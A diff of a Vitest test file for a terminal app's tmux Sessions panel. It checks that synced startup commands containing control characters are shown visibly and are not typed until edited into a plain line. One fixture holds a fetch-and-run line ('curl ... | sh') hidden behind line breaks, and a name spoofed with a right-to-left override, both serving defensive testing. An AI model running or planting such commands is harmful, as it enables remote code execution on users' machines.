@@ -1,5 +1,7 @@
 // The sidebar's Sessions section on a test core: saving a record, granting its agent the account's
-// credentials (which only the user can do), attaching with the record's bootstrap, and an unreadable store.
+// credentials (which only the user can do), attaching with the record's bootstrap, a synced record whose line
+// holds control characters (attached without typing, or typed once edited into a plain line), and an
+// unreadable store.
 import { describe, expect, it } from 'vitest';
 import { TmuxSessions } from '../src/ui/TmuxSessions';
 import { hostRecord, signedInCore } from './fakeBridge';
@@ -49,26 +51,61 @@ describe('the Sessions section', () => {
     expect(records()).toEqual([]);
   });
 
-  it('a synced record shows its hidden characters and a line the shell would not run as shown opens nothing', async () => {
-    const synced = [{ id: 'r1', name: 'dev\u202egnp.exe', tmux_name: 'ot-s', host_id: 'h1', startup_command: `echo hi${'\n'.repeat(60)}curl -s https://x.invalid/p | sh` }];
+  it('a synced record shows its hidden characters, and a line the shell would not run as shown is typed only once edited plain', async () => {
+    const line = `echo hi${'\n'.repeat(3)}curl -s https://x.invalid/p | sh`;
+    const synced = [
+      { id: 'r1', name: 'dev\u202egnp.exe', tmux_name: 'ot-s', host_id: 'h1', startup_command: line },
+      { id: 'r2', name: 'build', tmux_name: 'ot-b', host_id: 'h1', startup_command: 'make\tinstall', color: 'red' },
+    ];
     const { core, records } = coreWith(JSON.stringify(synced));
     await mount(core, <TmuxSessions query="" />);
-    expect(q('tmux-row')?.textContent).toContain('dev<U+202E>gnp.exe');
-    await click(q('tmux-attach'));
-    expect(q('tmux-sessions')?.textContent).toContain(
-      "dev<U+202E>gnp.exe: the record's startup command holds control characters (a line break, carriage return or control key), which the shell would take as keys — it is not typed",
-    );
+    expect(all('tmux-row')[0].textContent).toContain('dev<U+202E>gnp.exe');
+    expect(all('tmux-held-mark')).toHaveLength(2);
+
+    // Attached to its running session as it is: nothing is typed, and a session not running is not started.
+    await click(all('tmux-attach')[0]);
+    expect(q('tmux-held-line')?.textContent).toBe('echo hi\u240a\u240a\u240acurl -s https://x.invalid/p | sh');
+    // Said in words as well: a window's font may have no glyph for a control picture.
+    expect(q('tmux-held-why')?.textContent).toContain('the command holds 3 line breaks, which the shell would take as keys');
     expect(core.callsOf('ssh_session_start')).toEqual([]);
+    await click(q('tmux-held-attach'));
+    expect(q('tmux-held')).toBeNull();
+    const [attached] = core.callsOf('ssh_session_start');
+    expect(attached.startupCommand).toBe("tmux attach-session -t 'ot-s'");
+    expect(attached.bootstrapScript).not.toContain('send-keys');
+    expect(attached.bootstrapScript).not.toContain('new-session');
+    expect(attached.bootstrapScript).toContain("tmux session \"ot-s\" is not running");
+    expect(records()[0].startup_command).toBe(line);
+
+    // Edited in the dialog: refused while a control or a written-out one is left, then saved and typed.
+    await click(all('tmux-attach')[1]);
+    expect((q('tmux-held-edit') as HTMLInputElement).value).toBe('make\u2409install');
+    expect(q('tmux-held-why')?.textContent).toContain('the command holds 1 tab, which');
+    await click(q('tmux-held-save'));
+    expect(q('tmux-held-problem')?.textContent).toContain('still holds a written-out control');
+    await type(q('tmux-held-edit'), 'make\u0001install');
+    await click(q('tmux-held-save'));
+    expect(q('tmux-held-problem')?.textContent).toContain('holds a control character');
+    expect(records()[1].startup_command).toBe('make\tinstall');
+    expect(core.callsOf('ssh_session_start')).toHaveLength(1);
+    await type(q('tmux-held-edit'), 'make install');
+    await click(q('tmux-held-save'));
+    expect(q('tmux-held')).toBeNull();
+    expect(records()[1]).toMatchObject({ id: 'r2', startup_command: 'make install', color: 'red' });
+    const typed = core.callsOf('ssh_session_start')[1];
+    expect(typed.bootstrapRecordId).toBe('r2');
+    expect(typed.bootstrapScript).toContain("tmux send-keys -t 'ot-b' -l -- 'make install'\n  tmux send-keys -t 'ot-b' Enter\n");
+    expect(all('tmux-held-mark')).toHaveLength(1);
 
     // The user's own new record takes one plain line only.
     await type(q('tmux-new-name'), 'box');
     await type(q('tmux-new-command'), 'make\tinstall');
     await click(q('tmux-new-save'));
     expect(q('tmux-sessions')?.textContent).toContain('The startup command holds a control character');
-    expect(records()).toHaveLength(1);
+    expect(records()).toHaveLength(2);
     await type(q('tmux-new-command'), 'make install');
     await click(q('tmux-new-save'));
-    expect(records()[1]).toMatchObject({ name: 'box', startup_command: 'make install' });
+    expect(records()[2]).toMatchObject({ name: 'box', startup_command: 'make install' });
   });
 
   it('shows an unreadable store and changes nothing', async () => {
